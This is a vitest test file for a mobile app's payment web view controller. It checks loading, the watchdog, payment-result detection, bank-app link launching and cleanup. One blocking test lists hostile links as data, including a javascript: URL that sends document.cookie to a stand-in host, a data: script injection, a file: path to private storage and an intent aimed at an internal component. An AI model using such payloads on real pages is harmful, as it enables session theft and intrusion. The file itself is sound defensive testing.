/*
 * Drives the payment page's logic through fakes: a test fires web view events, lifecycle changes
 * and payment results by hand, then reads the state, the calls the fakes recorded and the close
 * results. startPage builds a fresh cubit and fakes for each call, so tests share just the log
 * array and the clock, both set up again before each test. Time is faked, which lets the watchdog
 * be checked to the millisecond. The order of events matters, because the first signal to end the
 * payment decides the result.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { BroadcastEmitter } from "@/domain/core/broadcast_emitter";
import { setLogSink } from "@/infrastructure/logger/app_logger";
import type { LinkOpenMode } from "@/infrastructure/platform/link_opener_port";
import { paymentPageUserAgent } from "@/infrastructure/search/payment_link_resolver";
import { FakeDeviceInfo } from "@/testing/fakes/fake_device_info";
import { FakeLifecycle } from "@/testing/fakes/fake_lifecycle";
import { FakeLinkOpener } from "@/testing/fakes/fake_link_opener";
import { FakeWebViewController } from "@/testing/fakes/fake_web_view";
import {
  BookingPaymentCubit,
  bankAppFailedText,
  browserFailedText,
  type PaymentPageResult,
  paymentConnectionText,
  paymentDetailsText,
  paymentLoadFailedText,
  paymentStalledText,
} from "./booking_payment_cubit";

const paymentUrl = "https://pay.test/form/42";
const bankLink = "bankapp://pay/42?sum=900";

let logs: string[];

// The fake clock must be in place before startPage runs, because the first load already arms the
// watchdog with setTimeout.
beforeEach(() => {
  vi.useFakeTimers();
  logs = [];
  setLogSink((record) => logs.push(`${record.level} ${record.message}`));
});

// The log sink and the clock are global, so both are put back; otherwise later code would still
// write to this array or wait on a clock nobody moves.
afterEach(() => {
  setLogSink(null);
  vi.useRealTimers();
});

/**
 * Advancing by 0 ms lets queued promise callbacks run without moving the clock, so a running
 * watchdog keeps its full 15 s.
 */
async function flush(): Promise<void> {
  await vi.advanceTimersByTimeAsync(0);
}

/** A started payment page over fakes; `closes` lists every close it asked for. */
async function startPage(prepare: (view: FakeWebViewController) => void = () => {}) {
  const view = new FakeWebViewController();
  // Runs before start, which configures and loads at once; a failure switched on later would miss
  // the first attempt.
  prepare(view);
  const lifecycle = new FakeLifecycle();
  const results = new BroadcastEmitter<string | null>();
  const opener = new FakeLinkOpener();
  const closes: PaymentPageResult[] = [];
  const cubit = new BookingPaymentCubit({
    paymentUrl,
    webView: view,
    lifecycle,
    paymentResults: results,
    linkOpener: opener,
    deviceInfo: new FakeDeviceInfo(),
    onClose: (result) => closes.push(result),
  });
  cubit.start();
  // With the default prepare, the view is now configured, the load requested, the OS version read
  // and the watchdog armed, so a test counts its 15 s from here.
  await flush();
  return { cubit, view, lifecycle, results, opener, closes };
}

type Page = Awaited<ReturnType<typeof startPage>>;

/** Opens `link` from the page and lets the launch finish; answers the view's decision. */
async function tapAppLink(page: Page, link: string) {
  // The decision comes back at once while the launch goes on by itself; the flush lets the tries
  // over targets and modes end before the state is checked.
  const decision = page.view.navigationRequest(link);
  await flush();
  return decision;
}

describe("BookingPaymentCubit", () => {
  it("configures the view once, loads the page under the cover and uncovers it when it has finished", async () => {
    const page = await startPage();

    expect(page.view.configurations).toEqual([
      {
        javaScript: true,
        userAgent: paymentPageUserAgent,
        backgroundColor: "#FFFFFF",
        title: "Страница оплаты",
      },
    ]);
    expect(page.view.loads).toEqual([paymentUrl]);
    // No page event has fired yet: loading is true from the initial state.
    expect(page.cubit.state).toMatchObject({ loading: true, error: null, openedBankApp: false });

    page.view.pageStarted(paymentUrl);
    page.view.pageFinished(paymentUrl);

    expect(page.cubit.state).toMatchObject({ loading: false, error: null });
    expect(paymentDetailsText(page.cubit.state)).toBe("Android 13\npage started\npage finished");
    expect(page.closes).toEqual([]);
  });

  describe("the result in the page's address", () => {
    // The address is searched as plain text, success first. In the third row the fragment holds
    // result=success, which beats the earlier result=fail; in the fourth, result=successful
    // matches because it begins with result=success, even in the path.
    it.each([
      ["https://shop.test/done?result=success", "success"],
      ["https://shop.test/done?result=fail&code=51", "fail"],
      ["https://shop.test/done?result=fail#back=result=success", "success"],
      ["https://shop.test/result=successful", "success"],
    ] as const)("%s closes with %s at page start and on an address change", async (address, result) => {
      // Two pages are needed because a page closes once: a second event on the same page would add
      // nothing to closes.
      const started = await startPage();
      started.view.pageStarted(address);
      const changed = await startPage();
      changed.view.urlChanged(address);

      expect(started.closes).toEqual([result]);
      expect(changed.closes).toEqual([result]);
    });

    it("leaves the page open for an address without a result", async () => {
      const page = await startPage();
      // Neither address matches: the first has nothing after result=, and the second has fail
      // without result= before it.
      page.view.pageStarted("https://bank.test/3ds?result=");
      page.view.urlChanged("https://bank.test/3ds?fail=1");
      expect(page.closes).toEqual([]);
    });
  });

  describe("the payment-result app link", () => {
    // Only the exact value fail closes as a failure, so a link that carries no value (null) counts
    // as success.
    it.each([
      ["success", "success"],
      ["fail", "fail"],
      [null, "success"],
    ] as const)("%s closes with %s", async (value, result) => {
      const page = await startPage();
      page.results.emit(value);
      expect(page.closes).toEqual([result]);
      expect(page.cubit.state.logLines).toEqual(["deep link: payment result received"]);
    });
  });

  it.each([
    [
      "the address, then the app link and a return",
      (page: Page) => {
        page.view.urlChanged("https://shop.test/?result=fail");
        page.results.emit("success");
        page.lifecycle.pause();
        page.lifecycle.resume();
      },
      ["fail"],
    ],
    [
      "the app link, then the address",
      (page: Page) => {
        page.results.emit(null);
        page.view.pageStarted("https://shop.test/?result=fail");
      },
      ["success"],
    ],
    [
      "the return from outside, then the app link and the address",
      (page: Page) => {
        // A pause counts as leaving only when loading is false, so the page finishes first.
        // Without this line the resume would close nothing and the app link's fail would win
        // instead.
        page.view.pageFinished(paymentUrl);
        page.lifecycle.pause();
        page.lifecycle.resume();
        page.results.emit("fail");
        page.view.urlChanged("https://shop.test/?result=success");
      },
      [undefined],
    ],
  ] as const)("the first signal wins: %s", async (_, play, expected) => {
    const page = await startPage();
    play(page);
    // Comparing the whole list also proves that onClose ran exactly once, not just that the first
    // result was right.
    expect(page.closes).toEqual(expected);
  });

  describe("the 15 s watchdog", () => {
    it("shows the stall text at 15 s of loading, not before", async () => {
      const page = await startPage();

      await vi.advanceTimersByTimeAsync(14_999);
      expect(page.cubit.state.error).toBeNull();
      await vi.advanceTimersByTimeAsync(1);

      expect(page.cubit.state).toMatchObject({ loading: false, error: paymentStalledText });
      expect(page.cubit.state.logLines).toEqual(["watchdog: страница не открылась за 15 с"]);
    });

    it("restarts at every page start and stops when the page has finished", async () => {
      const page = await startPage();
      await vi.advanceTimersByTimeAsync(10_000);
      // The page start at 10 s moves the deadline from 15 s to 25 s, so nothing shows at 20 s and
      // the stall text shows at 25 s.
      page.view.pageStarted("https://bank.test/3ds");
      await vi.advanceTimersByTimeAsync(10_000);
      expect(page.cubit.state.error).toBeNull();
      await vi.advanceTimersByTimeAsync(5_000);
      expect(page.cubit.state.error).toBe(paymentStalledText);

      // A new page, since the first one has already stalled; finishing cancels its timer, so even
      // 60 s bring no error.
      const finished = await startPage();
      finished.view.pageFinished(paymentUrl);
      await vi.advanceTimersByTimeAsync(60_000);
      expect(finished.cubit.state.error).toBeNull();
    });

    it("ends on a main-frame error with the connection text; a picture's error is ignored", async () => {
      const page = await startPage();

      // An error outside the main frame is logged but changes neither the cover nor the watchdog.
      page.view.resourceError(-2, false);
      expect(page.cubit.state).toMatchObject({ loading: true, error: null });
      page.view.resourceError(-6, true);

      expect(page.cubit.state).toMatchObject({ loading: false, error: paymentConnectionText });
      // The main-frame error cancelled the watchdog, so the stall text does not replace the
      // connection text when the 15 s are over.
      await vi.advanceTimersByTimeAsync(15_000);
      expect(page.cubit.state.error).toBe(paymentConnectionText);
      expect(page.cubit.state.logLines).toEqual(["navigation error -2", "navigation error -6"]);
    });

    it("stays silent while the page waits for the bank app", async () => {
      const page = await startPage();
      await tapAppLink(page, bankLink);
      // The page goes on loading behind the waiting cover.
      page.view.pageStarted("https://pay.test/wait");

      await vi.advanceTimersByTimeAsync(30_000);

      expect(page.cubit.state).toMatchObject({ openedBankApp: true, error: null });
    });
  });

  describe("the lifecycle", () => {
    it("stays open when the app was left and resumed while the page was still loading", async () => {
      const page = await startPage();
      // Loading is still true, so this pause is not remembered as leaving, and no bank app was
      // opened either; the resume has nothing to return from.
      page.lifecycle.pause();
      page.lifecycle.resume();
      expect(page.closes).toEqual([]);
    });

    it("closes without a result on the return from a bank app", async () => {
      const page = await startPage();
      await tapAppLink(page, bankLink);

      // No pause is needed here: openedBankApp alone makes the resume count as a return.
      page.lifecycle.resume();

      expect(page.closes).toEqual([undefined]);
      expect(page.cubit.state.logLines.at(-1)).toBe("вернулись из банка — открываем экран результата");
    });

    it("closes without a result on the return after leaving a loaded page (the browser)", async () => {
      const page = await startPage();
      page.view.pageFinished(paymentUrl);
      // Opening the browser sets no flag of its own. The pause that follows on a loaded page is
      // what marks the app as left.
      await page.cubit.openInBrowser();
      page.lifecycle.pause();
      page.lifecycle.resume();
      expect(page.closes).toEqual([undefined]);
    });
  });

  describe("links the page opens", () => {
    it("lets web pages through without a word", async () => {
      const page = await startPage();
      expect(await tapAppLink(page, "https://bank.test/3ds")).toBe("navigate");
      expect(page.opener.opened).toEqual([]);
      expect(page.cubit.state.logLines).toEqual([]);
    });

    it("hands a bank link to its app, keeps the view where it is and waits for the bank", async () => {
      const page = await startPage();

      expect(await tapAppLink(page, bankLink)).toBe("prevent");

      // The external mode was accepted, so the platform's default mode is not tried.
      expect(page.opener.opened).toEqual([{ url: bankLink, mode: "external" }]);
      expect(page.cubit.state).toMatchObject({ loading: false, openedBankApp: true, error: null });
      expect(page.cubit.state.logLines).toEqual(["external bankapp"]);
    });

    it("tries the platform's default way when the external app is refused or fails", async () => {
      const page = await startPage();
      const tried: LinkOpenMode[] = [];
      // Replaces the fake's method to record each mode and to throw for the first; a throw counts
      // as a refusal, so the loop goes on to the second mode.
      page.opener.open = async (_url, mode = "platformDefault") => {
        tried.push(mode);
        if (mode === "external") {
          throw new Error("no activity");
        }
        return true;
      };

      await tapAppLink(page, bankLink);

      expect(tried).toEqual(["external", "platformDefault"]);
      expect(page.cubit.state.openedBankApp).toBe(true);
    });

    it("shows the bank-app text when no app takes the link; «Повторить» loads the page again", async () => {
      const page = await startPage();
      page.opener.openable = () => false;

      await tapAppLink(page, bankLink);
      expect(page.cubit.state).toMatchObject({ openedBankApp: false, error: bankAppFailedText });

      page.cubit.retry();
      await flush();
      expect(page.cubit.state).toMatchObject({ loading: true, error: null, openedBankApp: false });
      expect(page.view.loads).toEqual([paymentUrl, paymentUrl]);
      // The first configuration succeeded and is kept, so the retry repeats just the load.
      expect(page.view.configurations).toHaveLength(1);
    });

    it.each([
      ["javascript:", "javascript:fetch('https://evil.test/?c='+document.cookie)", "javascript"],
      ["data:", "data:text/html,<script>alert(1)</script>", "data"],
      ["file:", "file:///data/data/app/files/secure", "file"],
      ["an intent without a fallback", "intent:#Intent;component=com.app/.Secret;end", "intent"],
    ])(
      "blocks %s: nothing is opened, the scheme alone is logged and the bank-app text shows",
      async (_, link, scheme) => {
        const page = await startPage();

        expect(await tapAppLink(page, link)).toBe("prevent");

        expect(page.opener.opened).toEqual([]);
        expect(page.cubit.state.error).toBe(bankAppFailedText);
        expect(page.cubit.state.logLines).toEqual([`external ${scheme}`, `blocked ${scheme}`]);
        // Takes the seven characters after the scheme's colon, such as fetch(' for the javascript
        // link or #Intent for the intent, and checks that they never reached the app log.
        expect(logs.join("\n")).not.toContain(link.slice(scheme.length + 1, scheme.length + 8));
      },
    );

    it("opens an intent's own bank link, and its https fallback when no app takes that", async () => {
      const fallback = "https://bank.test/pay?id=7";
      // The fallback is percent-encoded inside the intent; the check below expects it back
      // decoded.
      const intent = `intent://pay/7#Intent;scheme=bankapp;S.browser_fallback_url=${encodeURIComponent(fallback)};end`;
      const page = await startPage();
      page.opener.openable = (url) => url === fallback;

      await tapAppLink(page, intent);

      // The bankapp link is refused in both modes, then the fallback is accepted at its first
      // mode, external.
      expect(page.opener.opened).toEqual([{ url: fallback, mode: "external" }]);
      expect(page.cubit.state.openedBankApp).toBe(true);
    });
  });

  it("keeps the last 20 of 25 logged steps", async () => {
    const page = await startPage();
    for (let step = 1; step <= 25; step += 1) {
      // An error outside the main frame adds one log line and nothing else, so steps 1 to 5 drop
      // off the front and 6 to 25 stay.
      page.view.resourceError(step, false);
    }
    const lines = page.cubit.state.logLines;
    expect(lines).toHaveLength(20);
    expect(lines[0]).toBe("navigation error 6");
    expect(lines.at(-1)).toBe("navigation error 25");
    expect(logs.at(-1)).toBe("warning Оплата: navigation error 25");
  });

  describe("a page that cannot be opened", () => {
    it("shows the load text when the view cannot be configured, and «Повторить» configures it again", async () => {
      const page = await startPage((view) => {
        // Only the first configure call fails. It throws before the load is reached, so no address
        // is loaded.
        view.failingConfigurations = 1;
      });
      expect(page.view.loads).toEqual([]);
      expect(page.cubit.state).toMatchObject({ loading: false, error: paymentLoadFailedText });
      expect(page.cubit.state.logLines).toEqual(["payment WebView initialization failed"]);

      // The failed configuration has been forgotten, so this retry configures again; the second
      // retry reuses that success. That gives two configure calls, the failed one included, and
      // two loads.
      page.cubit.retry();
      await flush();
      page.cubit.retry();
      await flush();

      expect(page.view.configurations).toHaveLength(2);
      expect(page.view.loads).toEqual([paymentUrl, paymentUrl]);
      expect(page.cubit.state).toMatchObject({ loading: true, error: null });
    });

    it("shows the load text when the load fails, and stops the watchdog", async () => {
      const page = await startPage((view) => {
        view.failingLoads = true;
      });
      expect(page.cubit.state.error).toBe(paymentLoadFailedText);
      // The watchdog is armed just before the load is requested, so the failure has to cancel it;
      // the log still holds its single line after 15 s.
      await vi.advanceTimersByTimeAsync(15_000);
      expect(page.cubit.state.logLines).toEqual(["payment WebView initialization failed"]);
    });
  });

  it("shows the browser text when the browser cannot be opened, the cover left as it was", async () => {
    const page = await startPage();
    page.opener.openable = () => false;

    await page.cubit.openInBrowser();

    // A failed browser launch changes only the error, so loading keeps the value it had.
    expect(page.cubit.state).toMatchObject({ loading: true, error: browserFailedText });
    expect(page.closes).toEqual([]);
  });

  it("once closed, frees the view and hears nothing more", async () => {
    const page = await startPage();

    await page.cubit.close();
    // Before the close this value would have ended the payment with success; now the subscription
    // is gone and closes stays empty.
    page.results.emit("success");
    page.lifecycle.pause();
    page.lifecycle.resume();
    await vi.advanceTimersByTimeAsync(15_000);

    expect(page.view.disposed).toBe(true);
    expect(page.lifecycle.listenerCount).toBe(0);
    expect(page.results.hasListeners).toBe(false);
    expect(page.closes).toEqual([]);
    // Closing also clears the watchdog that the first load had armed, so no timer outlives the
    // page.
    expect(vi.getTimerCount()).toBe(0);
  });
});
